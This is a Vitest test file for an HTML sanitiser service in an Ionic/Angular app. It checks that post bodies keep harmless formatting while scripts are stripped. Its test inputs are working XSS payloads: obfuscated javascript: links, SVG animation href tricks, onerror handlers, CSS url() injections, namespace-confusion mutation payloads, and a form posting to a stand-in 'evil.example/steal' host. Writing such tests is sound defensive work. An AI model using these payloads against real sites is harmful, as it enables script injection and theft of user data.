import { describe, expect, it } from 'vitest';
import { IonicSafeString } from '@ionic/angular';
import { MarkupService } from './markup.service';

const markup = new MarkupService();
const post = (html: string) => markup.html(html, 'post');
const text = (html: string) => markup.html(html, 'text');

/** Whatever comes out, nothing in it may run: no script, no handler, no script address. */
function expectInert(html: string): void {
  const box = document.createElement('div');
  box.append(markup.fragment(html, 'post'));
  expect(box.querySelectorAll('script, style, svg, math, set, animate, iframe:not([src^="https:"]), form, base, meta')).toHaveLength(0);
  for (const el of Array.from(box.querySelectorAll('*'))) {
    for (const attr of Array.from(el.attributes)) {
      expect(attr.name).not.toMatch(/^on/i);
      expect(attr.value.replace(/\s/g, '')).not.toMatch(/(?:javascript|vbscript|data:text|intent|file):/i);
    }
  }
}

describe('MarkupService', () => {
  it('leaves a real post body as the school wrote it', () => {
    const body =
      '<p><b>Gras</b>, <i>italique</i> et <u>souligné</u></p>' +
      '<p style="color:#c0392b;font-size:18px">Rouge</p>' +
      '<p><img class="fr-dib" src="/media/illustration.png" alt="Affiche"><img src="data:image/png;base64,iVBORw0KGgo="></p>' +
      '<iframe src="https://video.example/embed/1" width="560" height="315" frameborder="0" allowfullscreen=""></iframe>' +
      '<video controls="" poster="https://video.example/p.jpg"><source src="https://video.example/v.mp4" type="video/mp4"></video>' +
      '<table><tbody><tr><td style="background-color: yellow">Case</td></tr></tbody></table>';
    expect(post(body)).toBe(body);
  });

  it.each([
    ['SVG set on href', '<svg><a><set attributeName="href" to="javascript:alert(1)"></set><text x="0" y="20">Cliquez</text></a></svg><p>x</p>', '<p>x</p>'],
    ['SVG animate on href', '<svg><a><animate attributeName="href" values="javascript:alert(1)"></animate><text>Cliquez</text></a></svg>', ''],
    ['SVG xlink:href', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', ''],
    ['javascript: link', '<a href="javascript:alert(1)">lien</a>', '<a>lien</a>'],
    ['javascript: with an entity tab', '<a href="jav&#x09;ascript:alert(1)">lien</a>', '<a>lien</a>'],
    ['javascript: with blanks and case', '<a href=" &#14; JaVaScRiPt:alert(1)">lien</a>', '<a>lien</a>'],
    ['javascript: with a newline entity', '<a href="java&#10;script&colon;alert(1)">lien</a>', '<a>lien</a>'],
    ['data: document link', '<a href="data:text/html,<script>alert(1)</script>">lien</a>', '<a>lien</a>'],
    ['file: link', '<a href="file:///etc/passwd">lien</a>', '<a>lien</a>'],
    ['intent: link', '<a href="intent://scan/#Intent;scheme=zxing;package=com.example;end">lien</a>', '<a>lien</a>'],
    ['vbscript: link', '<a href="vbscript:msgbox(1)">lien</a>', '<a>lien</a>'],
    ['sms: link', '<a href="sms:0600000000">lien</a>', '<a>lien</a>'],
    ['relative link that would leave the app', '<a href="/autre-page">lien</a>', '<a>lien</a>'],
    ['image map area', '<map name="m"><area href="intent://x" shape="rect" coords="0,0,1,1"></map>', '<map name="m"><area shape="rect" coords="0,0,1,1"></map>'],
    ['img onerror', '<img src="x" onerror="alert(1)">', '<img src="x">'],
    ['img with a script address', '<img src="javascript:alert(1)">', '<img>'],
    ['handler on any element', '<p onclick="alert(1)" onmouseover="alert(1)">x</p>', '<p>x</p>'],
    ['script', '<script>alert(1)</script><p>x</p>', '<p>x</p>'],
    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', ''],
    ['iframe script address', '<iframe src="javascript:alert(1)"></iframe>', ''],
    ['iframe over plain http', '<iframe src="http://video.example/embed/1"></iframe>', ''],
    ['iframe data document', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>', ''],
    ['object and embed', '<object data="x.swf"></object><embed src="x.swf">', ''],
    ['form action', '<form action="https://evil.example/steal"><input name="code"><button formaction="https://evil.example/">Envoyer</button></form>', 'Envoyer'],
    ['base href', '<base href="https://evil.example/"><p>x</p>', '<p>x</p>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><p>x</p>', '<p>x</p>'],
    ['style block', '<style>ion-app{display:none}</style><p>x</p>', '<p>x</p>'],
    ['style url(javascript:)', '<p style="background:url(javascript:alert(1))">x</p>', '<p>x</p>'],
    ['style url() beside a colour', '<p style="color: red; background-image: url(&quot;javascript:alert(1)&quot;)">x</p>', '<p style="color: red;">x</p>'],
    ['style url() hidden by CSS escapes', '<p style="background-image: url(j\\61vascript:alert(1))">x</p>', '<p>x</p>'],
    ['style expression()', '<p style="width: expression(alert(1))">x</p>', '<p>x</p>'],
  ])('%s', (_case, payload, expected) => {
    expect(post(payload)).toBe(expected);
    expectInert(payload);
  });

  it.each([
    ['svg, closing p and style', '<svg></p><style><a id="</style><img src=x onerror=alert(1)>">'],
    ['math, mglyph and style', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
    ['math, annotation-xml', '<math><annotation-xml encoding="text/html"><style><img src=x onerror=alert(1)></style></annotation-xml></math>'],
    ['noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['form in svg', '<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=alert(1)>'],
  ])('namespace confusion: %s runs nothing', (_case, payload) => {
    expectInert(payload);
    // What comes out is stable: parsed again, it is the same markup, so a second parse cannot change it.
    const once = post(payload);
    expect(post(once)).toBe(once);
  });

  it.each([
    ['https://ecole.example/page', 'target="_blank" rel="noopener noreferrer"'],
    ['http://ecole.example/page', 'target="_blank" rel="noopener noreferrer"'],
    ['tel:+33102030405', 'rel="noopener noreferrer"'],
    ['mailto:secretariat@ecole.example', 'rel="noopener noreferrer"'],
  ])('a link to %s is kept and opens outside', (href, opens) => {
    expect(post(`<a href="${href}" target="_self">lien</a>`)).toBe(`<a href="${href}" ${opens}>lien</a>`);
    expect(text(`<a href="${href}">lien</a>`)).toBe(`<a href="${href}" ${opens}>lien</a>`);
  });

  it('shows other backend texts without inline styles or frames, with the same link rule', () => {
    expect(text('<p style="color:red">Rouge <b>gras</b></p><iframe src="https://video.example/embed/1"></iframe>')).toBe('<p>Rouge <b>gras</b></p>');
    expect(text('<a href="intent://x">a</a><a href="data:text/html,x">b</a><img src="/media/a.png" onerror="alert(1)">')).toBe('<a>a</a><a>b</a><img src="/media/a.png">');
    expect(text('<svg><a><set attributeName="href" to="javascript:alert(1)"></set><text>x</text></a></svg>')).toBe('');
  });

  it('gives nodes of the page ready to append, and nothing for a missing text', () => {
    const nodes = markup.fragment('<p>Un <b>mot</b></p>', 'text');
    expect(nodes.ownerDocument).not.toBeNull();
    const box = document.createElement('div');
    box.append(nodes);
    expect(box.innerHTML).toBe('<p>Un <b>mot</b></p>');
    expect(markup.fragment(undefined).childNodes).toHaveLength(0);
    expect(markup.html(null)).toBe('');
    expect(markup.html(12)).toBe('12');
  });

  it('hands overlays a cleaned message that Ionic shows as it is', () => {
    const message = markup.overlayMessage('<b>Envoyé</b><a href="intent://x">ouvrir</a><a href="https://ecole.example/">voir</a>');
    expect(message).toBeInstanceOf(IonicSafeString);
    expect(message.value).toBe('<b>Envoyé</b><a>ouvrir</a><a href="https://ecole.example/" target="_blank" rel="noopener noreferrer">voir</a>');
  });
});
